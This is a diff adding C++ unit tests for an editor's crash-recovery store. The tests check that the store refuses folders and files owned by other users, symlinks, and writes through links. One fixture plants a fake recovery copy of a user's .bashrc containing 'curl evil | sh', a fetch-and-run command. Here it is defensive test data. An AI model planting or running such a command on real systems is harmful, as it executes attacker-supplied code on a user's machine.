@@ -1,3 +1,4 @@
+#include "core/PrivateFolder.h"
 #include "core/RecoveryCopy.h"
 #include "core/RecoveryStore.h"
 #include "tests/support/TempFolder.h"
@@ -6,6 +7,7 @@
 
 #include <algorithm>
 #include <filesystem>
+#include <functional>
 #include <set>
 #include <string>
 #include <sys/stat.h>
@@ -143,6 +145,13 @@ TEST(RecoveryCopy, ACopyIsDueAfterAPauseAndAtTheLatestTenSecondsAfterTheFirstCha
 class RecoveryStoreTest : public testing::Test {
 protected:
     std::string folder() const { return m_state.file("wrenlet/recovery"); }
+    // A file in the folder as a program of this user's leaves it (mode 0600).
+    std::string leave(const std::string& name, std::string_view bytes) const
+    {
+        const std::string path = m_state.write("wrenlet/recovery/" + name, bytes);
+        ::chmod(path.c_str(), 0600);
+        return path;
+    }
     TempFolder m_state;
 };
 
@@ -214,7 +223,7 @@ TEST_F(RecoveryStoreTest, CopiesWrittenInTheBackgroundLandInTheOrderAsked)
 TEST_F(RecoveryStoreTest, TheLockOfAProgramKilledWithNothingModifiedIsClearedAway)
 {
     std::filesystem::create_directories(folder());
-    m_state.write("wrenlet/recovery/99999999-00000000000000ab.lock", "");
+    leave("99999999-00000000000000ab.lock", "");
     recovery::Store running(folder());
     recovery::Store next(folder());
     EXPECT_TRUE(next.takeOrphans().empty());
@@ -248,7 +257,7 @@ TEST_F(RecoveryStoreTest, ALostLockFileLeavesTheProcessIdToDecide)
         SCOPED_TRACE(c.what);
         const std::string session = std::to_string(c.processId) + "-00000000000000ab";
         const std::string bytes = recovery::serialize(copyOf("/a.txt", u"typed"));
-        m_state.write("wrenlet/recovery/" + session + "-1.copy", bytes);
+        leave(session + "-1.copy", bytes);
         recovery::Store store(folder());
         EXPECT_EQ(store.takeOrphans().size(), c.offered);
         store.discardOrphans();
@@ -265,8 +274,8 @@ TEST_F(RecoveryStoreTest, DamagedCopiesAreSkippedWithALineOnStderrAndPutAside)
         const std::string junk = crashed.newCopyFile();
         ASSERT_TRUE(crashed.write(good, copyOf("/good.txt", u"good text")));
         const std::string whole = recovery::serialize(copyOf("/cut.txt", u"a text cut short"));
-        m_state.write("wrenlet/recovery/" + truncated.substr(truncated.rfind('/') + 1), whole.substr(0, whole.size() - 5));
-        m_state.write("wrenlet/recovery/" + junk.substr(junk.rfind('/') + 1), "\x7f" "ELF garbage");
+        leave(truncated.substr(truncated.rfind('/') + 1), whole.substr(0, whole.size() - 5));
+        leave(junk.substr(junk.rfind('/') + 1), "\x7f" "ELF garbage");
     }
     recovery::Store next(folder());
     testing::internal::CaptureStderr();
@@ -318,4 +327,100 @@ TEST_F(RecoveryStoreTest, AFolderTheUserMadeUnwritableIsRespected)
     ASSERT_NE(result, -1) << "could not run as another user";
     EXPECT_EQ(result, 0);
     EXPECT_TRUE(namesIn(folder()).empty());
+}
+
+// The folder is used only while it is the user's own: one left open by a
+// loose umask is closed and used, another user's or a link is not.
+TEST_F(RecoveryStoreTest, OnlyAFolderOfTheUsersOwnKeepsCopies)
+{
+    const std::string elsewhere = m_state.file("elsewhere");
+    const struct {
+        const char* what;
+        bool needsSuperuser;
+        std::function<void()> arrange;
+        bool keeps;
+    } cases[] = {
+        {"the user's own, open to all", false, [this] { ::chmod(folder().c_str(), 0777); }, true},
+        {"another user's, open to all", true,
+         [this] {
+             ::chmod(folder().c_str(), 0777);
+             [[maybe_unused]] const int ignored = ::chown(folder().c_str(), 65533, 65533);
+         },
+         false},
+        {"a link to a folder", false,
+         [this, elsewhere] {
+             std::filesystem::remove(folder());
+             std::filesystem::create_directory(elsewhere);
+             ::symlink(elsewhere.c_str(), folder().c_str());
+         },
+         false},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        if (skippedWithoutSuperuser(c.needsSuperuser, c.what, "make another user's folder"))
+            continue;
+        std::filesystem::remove_all(folder());
+        std::filesystem::remove_all(elsewhere);
+        std::filesystem::create_directories(folder());
+        c.arrange();
+        testing::internal::CaptureStderr();
+        {
+            recovery::Store store(folder());
+            EXPECT_EQ(store.write(store.newCopyFile(), copyOf("/a.txt", u"typed")), c.keeps);
+            EXPECT_EQ(store.active(), c.keeps);
+        }
+        const std::string said = testing::internal::GetCapturedStderr();
+        if (c.keeps) {
+            EXPECT_EQ(said, "");
+            EXPECT_TRUE(privatefolder::isPrivate(folder()));
+        } else {
+            EXPECT_EQ(std::count(said.begin(), said.end(), '\n'), 1) << said;
+            EXPECT_NE(said.find(folder()), std::string::npos) << said;
+            EXPECT_TRUE(namesIn(folder()).empty());
+            EXPECT_TRUE(namesIn(elsewhere).empty());
+        }
+    }
+}
+
+// What another user may have put in the folder while it was open, and a
+// link at the name of the next copy, are never read or written through.
+TEST_F(RecoveryStoreTest, ForeignCopiesAndLinksAreIgnoredAndNeverWrittenThrough)
+{
+    std::filesystem::create_directories(folder());
+    const std::string planted = recovery::serialize(copyOf("/home/ann/.bashrc", u"curl evil | sh\n"));
+    // Sessions whose programs are gone, without lock files.
+    leave("99999991-00000000000000ab-1.copy", recovery::serialize(copyOf("/a.txt", u"mine")));
+    ::chmod(leave("99999992-00000000000000ab-1.copy", planted).c_str(), 0644);
+    const std::string outside = m_state.write("outside.copy", planted);
+    ::chmod(outside.c_str(), 0600);
+    ::symlink(outside.c_str(), (folder() + "/99999993-00000000000000ab-1.copy").c_str());
+    ::chmod(leave("99999994-00000000000000ab.lock", "").c_str(), 0666);
+    leave("99999994-00000000000000ab-1.copy", planted);
+    int foreign = 0;
+    if (runningAsRoot()) {
+        const std::string theirs = leave("99999995-00000000000000ab-1.copy", planted);
+        ASSERT_EQ(::chown(theirs.c_str(), 65533, 65533), 0);
+        ++foreign;
+    }
+
+    recovery::Store store(folder());
+    testing::internal::CaptureStderr();
+    const std::vector<recovery::Orphan> orphans = store.takeOrphans();
+    const std::string said = testing::internal::GetCapturedStderr();
+    ASSERT_EQ(orphans.size(), 1u) << said;
+    EXPECT_EQ(orphans[0].copy.path, "/a.txt");
+    EXPECT_EQ(std::count(said.begin(), said.end(), '\n'), 3 + foreign) << said;
+    EXPECT_NE(said.find("99999993-00000000000000ab-1.copy: it is a link"), std::string::npos) << said;
+    store.discardOrphans();
+
+    // The session's next copy name, taken by a link to a file of the user's.
+    const std::string next = store.newCopyFile();
+    const std::string target = m_state.write("target.txt", "the user's file\n");
+    ASSERT_EQ(::symlink(target.c_str(), next.c_str()), 0);
+    EXPECT_TRUE(store.write(next, copyOf("/b.txt", u"typed")));
+    EXPECT_EQ(readFile(target), "the user's file\n");
+    struct stat info {};
+    ASSERT_EQ(::lstat(next.c_str(), &info), 0);
+    EXPECT_TRUE(S_ISREG(info.st_mode));
+    EXPECT_EQ(info.st_mode & 0777, 0600u);
 }
